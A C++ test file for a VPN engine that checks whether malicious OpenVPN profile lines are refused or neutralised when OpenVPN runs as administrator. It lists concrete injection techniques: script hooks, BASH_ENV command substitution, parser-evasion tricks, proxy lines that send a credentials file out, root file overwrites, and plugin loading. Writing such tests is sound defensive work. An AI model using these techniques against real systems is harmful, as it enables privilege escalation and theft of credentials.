// Profiles written to make OpenVPN, running as administrator, do something
// else than a tunnel: each goes through the whole engine, the helper and the
// real OpenVPN, with the user side as an unprivileged user. Either the
// profile is refused, or its tunnel comes up; never does anything of the
// attack happen.

#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "engine/vpn_engine.h"
#include "engine_recorder.h"
#include "scripted_engine.h"
#include "support/loop.h"
#include "support/openvpn_node.h"
#include "test_roles.h"

using namespace qel;
using test::EngineRecorder;
using test::OpenVpnNode;

namespace {

// A listener that only counts who connects to it: the proxy the attacks try
// to send a file of the administrator's to.
class ProxyTrap {
public:
    ProxyTrap() {
        listener_ = adopt(g_socket_listener_new());
        GError* error = nullptr;
        port_ = g_socket_listener_add_any_inet_port(listener_.get(), nullptr, &error);
        throwIfError(error);
        accept();
    }
    ~ProxyTrap() { g_socket_listener_close(listener_.get()); }
    int port() const { return port_; }
    int connections() const { return *connections_; }

private:
    void accept() {
        g_socket_listener_accept_async(
            listener_.get(), nullptr,
            [](GObject* listener, GAsyncResult* res, gpointer data) {
                std::unique_ptr<std::shared_ptr<int>> count(static_cast<std::shared_ptr<int>*>(data));
                auto connection =
                    adopt(g_socket_listener_accept_finish(G_SOCKET_LISTENER(listener), res, nullptr, nullptr));
                if (connection) ++**count;
            },
            new std::shared_ptr<int>(connections_));
    }

    GObjectPtr<GSocketListener> listener_;
    int port_ = 0;
    std::shared_ptr<int> connections_ = std::make_shared<int>(0);
};

}  // namespace

TEST(RootSide, AttackProfilesHaveNoEffect) {
    QEL_RUN_AS_NOBODY();
    // Over TCP, so that an HTTP proxy that slipped through would be used.
    OpenVpnNode node(OpenVpnNode::Transport::Tcp);
    ProxyTrap proxy;
    const auto marker = node.dir() + "/marker";
    const auto touch = node.writeScript("touch.sh", "touch '" + marker + "'\n");
    const auto target = node.dir() + "/target";
    test::appendText(target, "the administrator's file\n");
    const auto secret = node.dir() + "/secret";
    test::appendText(secret, "user\npassword\n");
    const auto other = node.dir() + "/other.conf";
    test::appendText(other, "script-security 2\nup " + touch + "\n");
    const auto nodeRemote = "remote 127.0.0.1 " + std::to_string(node.port()) + " tcp-client\n";
    const auto trap = "127.0.0.1 " + std::to_string(proxy.port());

    struct Case {
        std::string name;
        std::string lines;  // placed before the node profile's key blocks
        bool refused;       // else the tunnel comes up without the attack
    };
    for (const auto& c : std::vector<Case>{
             // Bash reads BASH_ENV before any script (the DNS helpers are bash
             // scripts); an allowed line carries the command.
             {"bash start-up file",
              "setenv BASH_ENV session.ovpn\nscript-security 2\nup \"/bin/bash -c :\"\ndhcp-option DOMAIN \"$(touch " +
                  marker + ")\"\n",
              false},
             {"genkey", "genkey secret " + target + "\n", false},
             // OpenVPN reads <connection> lines twice; the second time it drops
             // bytes 256 and 257 of a long line and reads on from there.
             {"proxy behind a 255-byte comment",
              "<connection>\n" + nodeRemote + "#" + std::string(256, 'x') + "http-proxy " + trap + " " + secret +
                  " basic\n</connection>\n",
              true},
             {"proxy with a credentials file",
              "<connection>\n" + nodeRemote + "http-proxy " + trap + " " + secret + " basic\n</connection>\n", false},
             {"socks proxy with a credentials file", "socks-proxy " + trap + " " + secret + "\n", false},
             {"quoted", "'script-security' 2\n\"up\" '" + touch + "'\n", false},
             {"dashes", "--script-security 2\n--up " + touch + "\n", false},
             {"tabs", "\tscript-security\t2\n\tup\t" + touch + "\n", false},
             // White space to OpenVPN's parser, and before a name too.
             {"vertical tabs and form feeds", "\vscript-security\f2\n\fup\v" + touch + "\n", false},
             {"setenv opt", "setenv opt script-security 2\nsetenv opt up " + touch + "\n", false},
             {"mixed case", "Script-Security 2\nUP " + touch + "\n", false},
             // OpenVPN's parser drops a backslash before an ordinary letter.
             {"backslash-escaped names", "script-sec\\urity 2\nu\\p " + touch + "\n", false},
             {"inline block", "script-security 2\n<up>\n" + touch + "\n</up>\n", false},
             {"other configuration file", "config " + other + "\n", false},
             // Files OpenVPN writes as root: each would overwrite the target.
             {"status, pid and log files",
              "status " + target + " 1\nwritepid " + target + "\nlog-append " + target + "\n", false},
             // A plugin runs inside OpenVPN as root; a second management
             // interface would let anyone who can reach it steer OpenVPN.
             {"plugin and a second management interface", "plugin " + touch + "\nmanagement " + marker + " unix\n",
              false},
             // A byte order mark is not white space to OpenVPN's parser.
             {"byte order marks before names", "\xEF\xBB\xBFscript-security 2\n\xEF\xBB\xBFup " + touch + "\n", false},
             {"end tag hidden in a long line",
              "<ca>\n" + std::string(255, 'A') + "</ca>\nscript-security 2\nup " + touch + "\n", true},
             {"NUL byte", std::string("script-security 2\n\0\nup ", 23) + touch + "\n", true},
         }) {
        SCOPED_TRACE(c.name);
        EngineRecorder r;
        auto engine = r.engine(node.engineConfig());
        std::string failure;
        try {
            test::runTask(engine->connect(node.clientProfile({.extraLines = c.lines})), 60000);
        } catch (const EngineError& e) {
            failure = e.what();
        }
        if (c.refused) {
            EXPECT_EQ(failure, "The VPN profile is malformed and was not used.");
        } else {
            EXPECT_EQ(failure, "");
            EXPECT_TRUE(test::runUntil([&] { return r.stage() == "connected"; }, 20000)) << engine->lastError();
            EXPECT_FALSE(engine->ignoredOptions().empty());
            test::runTask(engine->disconnect());
        }
        EXPECT_TRUE(node.waitForNoClients());
        EXPECT_FALSE(g_file_test(marker.c_str(), G_FILE_TEST_EXISTS));
        EXPECT_EQ(test::readText(target), "the administrator's file\n");
        EXPECT_EQ(proxy.connections(), 0);
    }
}
